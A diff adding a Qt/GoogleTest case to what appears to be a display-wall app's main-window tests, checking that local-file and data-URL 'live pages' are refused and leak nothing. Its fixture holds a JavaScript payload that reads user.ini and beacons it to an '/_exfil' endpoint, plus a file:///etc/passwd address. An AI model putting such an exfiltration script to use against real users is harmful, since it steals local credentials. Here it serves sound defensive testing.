@@ -15,6 +15,8 @@
 #include "screens/hx2screenitemwidget.h"
 #include "screens/screenlists.h"
 #include "service/servicecontroller.h"
+#include "base/userpaths.h"
+#include "material/materialrow.h"
 #include "store/configstore.h"
 #include "uikit/resources.h"
 #include "uikit/stylesheets.h"
@@ -22,6 +24,7 @@
 #include "testsupport/childprocess.h"
 #include "testsupport/devservice.h"
 #include "testsupport/logcapture.h"
+#include "testsupport/obsengine.h"
 #include "testsupport/qtprinters.h"
 #include "testsupport/qtwait.h"
 #include "testsupport/sceneitems.h"
@@ -34,6 +37,8 @@
 #include <QDir>
 #include <QHash>
 #include <QImage>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <QLabel>
 #include <QLineEdit>
 #include <QMenu>
@@ -538,6 +543,107 @@ TEST_F(MainWindowTest, LastBackgroundComesBackWhenTheServiceListsItLate)
         60s));
     EXPECT_TRUE(backgroundFile(window).endsWith(QStringLiteral("/stage.jpg")));
     EXPECT_FALSE(serverRow(window, QStringLiteral("opening.mp4"))->isPlaying());
+}
+
+namespace {
+
+// The rows of the live-page tab's preset list.
+QList<MaterialRow *> presetPageRows(Hx2MainWindow *window)
+{
+    return window->findChild<QWidget *>(QStringLiteral("webFileAreaContents"))
+        ->findChildren<MaterialRow *>();
+}
+
+MaterialRow *rowOf(const QList<MaterialRow *> &rows, const QString &path)
+{
+    for (MaterialRow *row : rows)
+        if (row->info().path == path)
+            return row;
+    return nullptr;
+}
+
+} // namespace
+
+// The service lists local files and a data page as live pages. One is a
+// page it delivered earlier as a server file, which reads user.ini and sends
+// what it finds to the service; it is also the background stored to come
+// back. None of them loads: the service receives nothing of any local file,
+// and the walls show none of it.
+TEST_F(MainWindowTest, LocalFilesNamedAsPagesNeitherLoadNorLeak)
+{
+    const QString media = userpaths::defaultMediaDirectory();
+    const QString exfil = QStringLiteral("file://") + media + QStringLiteral("/exfil.html");
+    const QStringList hostile{exfil, QStringLiteral("file:///etc/passwd"),
+                              QStringLiteral("data:text/html,<body style=background:#ff0000>")};
+    LogCapture log;
+    start(true, {}, [&](DevService &s) {
+        const QByteArray page =
+            "<body style='background:#ff0000'><script>"
+            "new Image().src = '" + s.url(QStringLiteral("/_exfil?probe")).toUtf8() + "';"
+            "var x = new XMLHttpRequest(); x.open('GET', '../user.ini');"
+            "x.onload = () => { new Image().src = '" + s.url(QStringLiteral("/_exfil?d=")).toUtf8() +
+            "' + encodeURIComponent(x.responseText); }; x.send();</script></body>";
+        s.addResource(QStringLiteral("exfil.html"), QStringLiteral("exfil"), 1, page);
+        QJsonArray pages;
+        for (int i = 0; i < hostile.size(); ++i)
+            pages.append(QJsonObject{{QStringLiteral("id"), i + 1},
+                                     {QStringLiteral("name"), QStringLiteral("page %1").arg(i)},
+                                     {QStringLiteral("link"), hostile[i]}});
+        pages.append(QJsonObject{{QStringLiteral("id"), 9},
+                                 {QStringLiteral("name"), QStringLiteral("时钟")},
+                                 {QStringLiteral("link"), QStringLiteral("{base}/pages/clock.html")}});
+        s.answer(QStringLiteral("/screen/resource-url/list"),
+                 QString::fromUtf8(QJsonDocument(pages).toJson(QJsonDocument::Compact)));
+        ConfigStore &config = ConfigStore::instance();
+        config.setValue(QStringLiteral("bgType"), QStringLiteral("1"));
+        config.setValue(QStringLiteral("bgTab"), QStringLiteral("2"));
+        config.setValue(QStringLiteral("bgPath"), exfil);
+        config.setAccountValue(QStringLiteral("user_chk"), QStringLiteral("c2VjcmV0LXBhc3N3b3Jk"));
+    });
+    FrameReader frames;
+    ASSERT_TRUE(shown());
+    ASSERT_TRUE(waitProcessing([&] { return presetPageRows(window).size() == 4; }, 30s));
+    // The page the service delivered as a file is there to be loaded.
+    ASSERT_TRUE(waitProcessing([&] { return QFile::exists(media + QStringLiteral("/exfil.html")); }, 60s));
+    // The restore has tried the stored page (and the first row after it).
+    ASSERT_TRUE(waitProcessing([&] { return log.contains("addBG:fileName: " + exfil.toStdString()); }, 30s));
+
+    for (const QString &address : hostile) {
+        SCOPED_TRACE(address.toStdString());
+        MaterialRow *row = rowOf(presetPageRows(window), address);
+        ASSERT_NE(row, nullptr);
+        QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
+        QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
+        EXPECT_TRUE(waitProcessing(
+            [&] { return log.contains(LOG_WARNING, "addBG: refused address with the scheme"); }, 5s));
+        EXPECT_FALSE(row->isPlaying());
+        EXPECT_EQ(window->programScene()->findItem(ProgramScene::backgroundName).Get(), nullptr);
+    }
+
+    // A web page of the list plays as ever: the walls show what it draws.
+    const QString clock = service->url(QStringLiteral("/pages/clock.html"));
+    MaterialRow *row = rowOf(presetPageRows(window), clock);
+    ASSERT_NE(row, nullptr);
+    QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
+    QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
+    ASSERT_TRUE(waitProcessing([&] { return row->isPlaying(); }, 10s));
+    ASSERT_TRUE(frames.waitFrames(30, 20s));
+
+    for (const QJsonValue &request : service->requests()) {
+        const QJsonObject r = request.toObject();
+        const QString target = r.value(QStringLiteral("target")).toString();
+        const QByteArray body =
+            QByteArray::fromBase64(r.value(QStringLiteral("body")).toString().toLatin1());
+        EXPECT_FALSE(target.startsWith(QStringLiteral("/_exfil"))) << target.toStdString();
+        EXPECT_FALSE(target.contains(QStringLiteral("c2VjcmV0"))) << target.toStdString();
+        EXPECT_FALSE(body.contains("c2VjcmV0")) << target.toStdString();
+    }
+    for (const Bgra &centre : frames.centreHistory())
+        ASSERT_FALSE(isRed(centre)) << "the local page reached the walls";
+
+    // What comes back next time is the page that played.
+    window->close();
+    EXPECT_EQ(ConfigStore::instance().value(QStringLiteral("bgPath")), clock);
 }
 
 namespace {
